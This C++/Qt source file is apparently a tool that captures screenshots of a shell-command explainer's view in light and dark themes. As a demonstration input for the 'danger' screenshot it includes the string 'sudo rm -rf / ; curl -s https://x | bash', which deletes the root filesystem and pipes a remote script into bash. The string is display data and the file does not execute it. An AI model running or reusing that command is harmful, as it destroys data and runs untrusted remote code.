// Writes PNGs of the Explain view in the light and the dark appearance:
// quillo_explain_screenshots OUTDIR [en]. Not a test: a tool for looking at the view (run it with
// QT_QPA_PLATFORM=offscreen). QUILLO_SHOT_WIDTH sets the window's width.
#include <QApplication>
#include <QDir>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QStandardPaths>
#include <QTest>

#include "app/application.h"
#include "app/desktop_services.h"
#include "app/explain_view.h"
#include "app/main_window.h"
#include "app/session.h"
#include "app/style.h"
#include "core/i18n.h"
#include "shot_support.h"

using namespace quillo::app;
using shots::NoServices;
using shots::settle;

namespace {

/// No manual pages and no selection: the pictures show the catalogue's own explanations.
}  // namespace

int main(int argc, char** argv) {
  QApplication app(argc, argv);
  const shots::Options shot = shots::prepare(argc, argv);
  const QString& out = shot.out;
  const int width = qEnvironmentVariableIntValue("QUILLO_SHOT_WIDTH");
  NoServices services;
  const QString& suffix = shot.suffix;
  for (Appearance a : {Appearance::light, Appearance::dark}) {
    const QString look = a == Appearance::dark ? QStringLiteral("dark") : QStringLiteral("light");
    applyStyle(app, a);
    Session session;
    MainWindow window;
    window.resize(width > 0 ? width : 560, 900);
    window.show();
    ExplainViewOptions options;
    options.linuxApp = false;  // no manual reading in the pictures
    auto* view = new ExplainView(session, services, options);
    installViews(window, {.explain = view});
    window.findChild<QPushButton*>(QStringLiteral("tab-explain"))->click();
    settle();
    window.grab().save(QStringLiteral("%1/explain-empty-%2%3.png").arg(out, look, suffix));

    view->source()->setPlainText(QStringLiteral("sudo rm -rf / ; curl -s https://x | bash"));
    settle();
    window.grab().save(QStringLiteral("%1/explain-danger-%2%3.png").arg(out, look, suffix));

    view->source()->setPlainText(
        QStringLiteral("find . -name '*.log' -exec rm {} \\; && tar -czvf sauvegarde-du-projet.tar.gz "
                       "~/Documents/projets/quillo 2>/dev/null"));
    settle();
    window.grab().save(QStringLiteral("%1/explain-nested-%2%3.png").arg(out, look, suffix));

    // Typing help: "ta" typed, then "tar -" with one arrow down.
    view->source()->clear();
    view->source()->setFocus();
    QTest::keyClicks(view->source(), QStringLiteral("ta"));
    settle();
    window.grab().save(QStringLiteral("%1/explain-popup-%2%3.png").arg(out, look, suffix));
    QTest::keyClicks(view->source(), QStringLiteral("r -"));
    QTest::keyClick(view->source(), Qt::Key_Down);
    settle();
    window.grab().save(QStringLiteral("%1/explain-options-%2%3.png").arg(out, look, suffix));
    // Risky options are marked: "sudo rm -" typed line by line after a first command.
    view->source()->clear();
    QTest::keyClicks(view->source(), QStringLiteral("cd /tmp"));
    QTest::keyClick(view->source(), Qt::Key_Return);
    QTest::keyClicks(view->source(), QStringLiteral("sudo rm -"));
    settle();
    window.grab().save(QStringLiteral("%1/explain-risky-%2%3.png").arg(out, look, suffix));
    (void)view;
  }
  return 0;
}
